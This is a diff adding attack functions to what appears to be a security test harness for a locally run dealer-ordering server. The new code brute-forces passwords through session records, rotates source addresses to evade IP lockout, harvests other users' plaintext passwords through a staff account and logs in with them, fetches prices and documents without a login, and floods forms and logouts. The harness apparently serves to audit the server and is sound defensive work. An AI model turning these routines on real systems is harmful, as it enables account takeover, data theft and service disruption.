@@ -32,9 +32,22 @@ the server's peak resident memory (VmHWM) is read from /proc before and after. A
   race      30 s of BAYI0 guessing the numbers of BAYI3's next orders and basket lines: hits
   balance   BakiyeDegistir beyond the quantity dialog's range and on a prepared order
   diskfull  10 s of basket adds while the server's files may not grow: failures, leaks, log lines
+  session-guess    passwords guessed through session records (BalonGetir) for 5 s from an
+                   address already blocked at connect; whether an unknown computer and a wrong
+                   password get different texts
+  rotate           wrong passwords for one user from rotating 127.0.x.y addresses for 5 s; then
+                   whether a blocked address is let in after 4,096 others failed once
+  staff-passwords  a staff user reads every other user's details (MobilCariBilgisiGetir) and logs
+                   in with the passwords it finds
+  foreign-prices   StokAraTelvo, Dravik, MobilStokara, MobilStokaraAdimli priced for account 4 on
+                   connections without a login
+  documents        the document list and documents 1-10 without a login
+  forms            request forms from 100 addresses at once for 3 s, then a logged-in dealer's
+  logouts          CikisGonder as fast as one connection can for 5 s, then on 200 fresh connections
 """
 
 import argparse
+import json
 import os
 import re
 import resource
@@ -808,11 +821,283 @@ def attack_diskfull(binary, folder, seconds=10):
             f"own words; {len(lines)} log lines; e.g. {sample[:160]!r}")
 
 
+# --- logins, passwords, prices, documents, forms ---------------------------------------------
+
+NULL = b"\xC0"
+DEMO_IDENTITIES = ["DEMO-BAYI0", "DEMO-BAYI3", "DEMO-BAYI4", "DEMO-BOLGE", "DEMO-PERSONEL1",
+                   "DEMO-PERSONEL2", "DEMO-PASIF", "DEMO-ESKI"]
+
+
+def credentials(user, password):
+    return {"DSAuthenticationUser": user, "DSAuthenticationPassword": password}
+
+
+def call_method(sock, method, row):
+    """Prepares and executes one call; its reply (a table's first batch is read too)."""
+    handle = prepare(sock, method)
+    return run(sock, handle, row)
+
+
+def run(sock, handle, row):
+    execute(sock, handle, row)
+    reply = read_message(sock)
+    if reply.startswith(b'{"result"') and b'{"table"' in reply:
+        read_message(sock)
+    return reply
+
+
+def error_text(reply):
+    m = re.search(rb'"message":("(?:[^"\\]|\\.)*")', reply)
+    return json.loads(m.group(1)) if m else None
+
+
+def object_of(reply):
+    """The first marshalled object of a reply, as a dict (its JSON block's length precedes it)."""
+    i = reply.find(b'{"type":"')
+    if i < 0:
+        return None
+    return json.loads(reply[i:i + int.from_bytes(reply[i - 4:i], "big")])
+
+
+def object_field(obj):
+    return json_field(json.dumps(obj, separators=(",", ":")).replace("/", "\\/").encode())
+
+
+def with_fields(obj, **fields):
+    copy = json.loads(json.dumps(obj))
+    copy["fields"].update(fields)
+    return copy
+
+
+def attack_session_guess(binary, folder, seconds=5):
+    """Passwords guessed through session records (BalonGetir) from an address blocked at connect."""
+    server = Server(binary, folder)
+    own = open_client(server.port)
+    record = json.loads(session_record(own, "DEMO-BAYI0"))
+    own.close()
+    sock = open_client(server.port, properties={})
+    handle = prepare(sock, "BalonGetir")
+    texts = {error_text(run(sock, handle, object_field(with_fields(record, FBILGISAYARID=identity,
+                                                                        FSIFRE="0000")) + NULL))
+             for identity in ("DEMO-BAYI0", "TAHMIN-PC")}
+    blocked = False
+    for _ in range(20):
+        try:
+            open_client(server.port, credentials("BAYI0", "yanlis")).close()
+        except ConnectionError:
+            blocked = True
+    checked = refused = 0
+    learnt = None
+    start = time.time()
+    guess = 0
+    while time.time() - start < seconds:
+        reply = run(sock, handle, object_field(with_fields(record, FSIFRE=f"{guess:04d}")) + NULL)
+        text = error_text(reply)
+        if text is None:
+            learnt = f"{guess:04d}"
+        elif "hatalı giriş" in text:
+            refused += 1
+        else:
+            checked += 1
+        guess += 1
+    elapsed = time.time() - start
+    server.stop()
+    return (f"session-record guessing from an address {'blocked' if blocked else 'NOT blocked'} at connect: "
+            f"{guess} guesses in {elapsed:.1f} s, {checked} checked ({checked / elapsed:.0f}/s), "
+            f"{refused} refused; password learnt: {learnt or 'none'}; "
+            f"unknown computer and wrong password answer with {len(texts)} text(s): {sorted(texts)}")
+
+
+def attack_rotate(binary, folder, seconds=5):
+    """Wrong passwords for one user from rotating 127.x addresses; then whether a blocked address
+    is let in again once 4,096 others have failed."""
+    server = Server(binary, folder)
+    wrong = refused = 0
+    learnt = None
+    start = time.time()
+    k = 0
+    while time.time() - start < seconds:
+        source = f"127.0.{1 + k // 250}.{1 + k % 250}"
+        password = f"{k:04d}"
+        k += 1
+        try:
+            sock = open_client(server.port, credentials("BAYI3", password), source)
+        except ConnectionError:
+            refused += 1
+            continue
+        # The connect answers alike; a call tells whether the credentials held (account 4 is BAYI3's).
+        if error_text(call_method(sock, "CariDurumVer", int_field(4) + NULL)) is None:
+            learnt = password
+        else:
+            wrong += 1
+        sock.close()
+    elapsed = time.time() - start
+    server.stop()
+    first = (f"rotating addresses: {k} attempts in {elapsed:.1f} s, {wrong} wrong passwords checked "
+             f"({wrong / elapsed:.0f}/s), {refused} refused; password learnt: {learnt or 'none'}")
+
+    server = Server(binary, folder)
+    for _ in range(12):
+        try:
+            open_client(server.port, credentials("BAYI0", "yanlis")).close()
+        except ConnectionError:
+            pass
+    for k in range(4096):
+        try:
+            open_client(server.port, credentials(f"KULLANICI{k}", "yanlis"),
+                        f"127.1.{k // 250}.{1 + k % 250}").close()
+        except ConnectionError:
+            pass
+    try:
+        sock = open_client(server.port)
+        let_in = error_text(call_method(sock, "CariDurumVer", int_field(3) + NULL)) is None
+    except ConnectionError:
+        let_in = False
+    server.stop()
+    return (f"{first}; a blocked address after 4,096 others failed once: "
+            f"{'let in again' if let_in else 'still blocked'}")
+
+
+def attack_staff_passwords(binary, folder):
+    """A staff user reads account details (MobilCariBilgisiGetir) of every identity, then logs in
+    with what it learnt."""
+    server = Server(binary, folder)
+    sock = open_client(server.port, credentials("PERSONEL1", "1234"))
+    handle = prepare(sock, "MobilCariBilgisiGetir")
+    learnt = {}
+    for identity in DEMO_IDENTITIES:
+        if identity == "DEMO-PERSONEL1":
+            continue
+        details = object_of(run(sock, handle, int_field(0) + text_field(identity) + NULL))
+        if details and details["fields"].get("FSIFRE"):
+            learnt[details["fields"]["FKULLANICIADI"]] = details["fields"]["FSIFRE"]
+    acted = 0
+    for user, password in learnt.items():
+        other = open_client(server.port, credentials(user, password))
+        acted += error_text(call_method(other, "BuyukGetir", text_field("DEMO-" + user) + NULL)) is None
+        other.close()
+    server.stop()
+    return (f"staff reading passwords: {len(learnt)} of {len(DEMO_IDENTITIES) - 1} other users' "
+            f"passwords learnt, logged in as {acted} of them")
+
+
+def attack_foreign_prices(binary, folder):
+    """Stock searches priced for another account (4) on connections without a login."""
+    server = Server(binary, folder)
+    sock = open_client(server.port, properties={})
+    template = json.loads(session_record(sock, "TAHMIN-PC"))
+    sock.close()
+    record = object_field(with_fields(template, FCARINO=4))
+    calls = {
+        "StokAraTelvo": text_field("FREN") + record + NULL,
+        "Dravik": text_field("FREN") + record + NULL,
+        "MobilStokara": text_field("FREN") + record + int_field(0) + int_field(20) + NULL,
+        "MobilStokaraAdimli": (text_field("FREN") + record + int_field(0) + int_field(0) + int_field(0)
+                               + int_field(20) + NULL + NULL + NULL),
+    }
+    answered = []
+    for method, row in calls.items():
+        sock = open_client(server.port, properties={})
+        if error_text(call_method(sock, method, row)) is None:
+            answered.append(method)
+        sock.close()
+    server.stop()
+    return (f"foreign prices without login: {len(answered)} of {len(calls)} methods answered"
+            + (f" ({', '.join(answered)})" if answered else ""))
+
+
+def attack_documents(binary, folder):
+    """The document list and documents on a connection without a login."""
+    server = Server(binary, folder)
+    sock = open_client(server.port, properties={})
+    listed = error_text(call_method(sock, "DosyaListesi", NULL)) is None
+    handle = prepare(sock, "BelgeIndir")
+    fetched = size = 0
+    for number in range(1, 11):
+        reply = run(sock, handle, int_field(number) + NULL + NULL + NULL)
+        if error_text(reply) is None and len(reply) > 100:
+            fetched += 1
+            size += len(reply)
+    server.stop()
+    return (f"documents without login: list {'answered' if listed else 'refused'}, "
+            f"{fetched} of 10 numbers fetched ({size:,} bytes)")
+
+
+def attack_forms(binary, folder, addresses=100, seconds=3):
+    """Request forms from 100 addresses at once, then one from a logged-in dealer."""
+    server = Server(binary, folder)
+    size_before = os.path.getsize(server.db)
+    row = text_field("YENI-PC") + b"".join(text_field("A" * 150) for _ in range(15)) + NULL
+    counts = {"sent": 0, "refused": 0}
+    lock = threading.Lock()
+
+    def flood(source):
+        try:
+            sock = open_client(server.port, properties={}, source=source)
+            handle = prepare(sock, "MailGonserCari")
+            start = time.time()
+            sent = refused = 0
+            while time.time() - start < seconds and refused < 5:
+                refused += run(sock, handle, row).startswith(b'{"error"')
+                sent += 1
+            with lock:
+                counts["sent"] += sent
+                counts["refused"] += refused
+        except (OSError, ConnectionError, RuntimeError):
+            pass
+
+    start = time.time()
+    threads = [threading.Thread(target=flood, args=(f"127.0.9.{i + 1}",)) for i in range(addresses)]
+    for t in threads:
+        t.start()
+    for t in threads:
+        t.join()
+    elapsed = time.time() - start
+    sock = open_client(server.port)
+    t0 = time.time()
+    dealer = error_text(call_method(sock, "MailGonserCari", row))
+    dealer_ms = (time.time() - t0) * 1000
+    server.stop()
+    rows = sqlite3.connect(server.db).execute("SELECT count(*) FROM mail_kutusu").fetchone()[0]
+    size_after = os.path.getsize(server.db) + (os.path.getsize(server.db + "-wal")
+                                                if os.path.exists(server.db + "-wal") else 0)
+    return (f"forms from {addresses} addresses: {counts['sent']} sent in {elapsed:.1f} s, "
+            f"{counts['refused']} refused, {rows} rows stored, database {size_before / 1e6:.1f} -> "
+            f"{size_after / 1e6:.1f} MB; a logged-in dealer's form then: "
+            f"{'accepted' if dealer is None else 'refused: ' + dealer} in {dealer_ms:.0f} ms")
+
+
+def attack_logouts(binary, folder, seconds=5):
+    """CikisGonder (an event row each) on one connection, then on 200 fresh connections."""
+    server = Server(binary, folder)
+    sock = open_client(server.port)
+    record = json_field(session_record(sock, "DEMO-BAYI0"))
+    handle = prepare(sock, "CikisGonder")
+    sent = accepted = 0
+    start = time.time()
+    while time.time() - start < seconds:
+        accepted += error_text(run(sock, handle, record)) is None
+        sent += 1
+    elapsed = time.time() - start
+    fresh = 0
+    for _ in range(200):
+        other = open_client(server.port)
+        fresh += error_text(call_method(other, "CikisGonder", record)) is None
+        other.close()
+    server.stop()
+    rows = sqlite3.connect(server.db).execute("SELECT count(*) FROM olay").fetchone()[0]
+    return (f"logout flood: {accepted} of {sent} accepted on one connection in {elapsed:.1f} s "
+            f"({accepted / elapsed:.0f}/s), {fresh} of 200 on fresh connections; {rows} event rows")
+
+
 ATTACKS = {"flat": attack_flat, "stream": attack_stream, "commands": attack_commands,
            "prepares": attack_prepares, "flood": attack_flood, "drip": attack_drip, "mail": attack_mail,
            "search": attack_search,
            "pipeline": attack_pipeline, "refs": attack_refs, "held": attack_held, "slots": attack_slots,
-           "bare": attack_bare, "race": attack_race, "balance": attack_balance, "diskfull": attack_diskfull}
+           "bare": attack_bare, "race": attack_race, "balance": attack_balance, "diskfull": attack_diskfull,
+           "session-guess": attack_session_guess, "rotate": attack_rotate,
+           "staff-passwords": attack_staff_passwords, "foreign-prices": attack_foreign_prices,
+           "documents": attack_documents, "forms": attack_forms, "logouts": attack_logouts}
 
 
 def main():
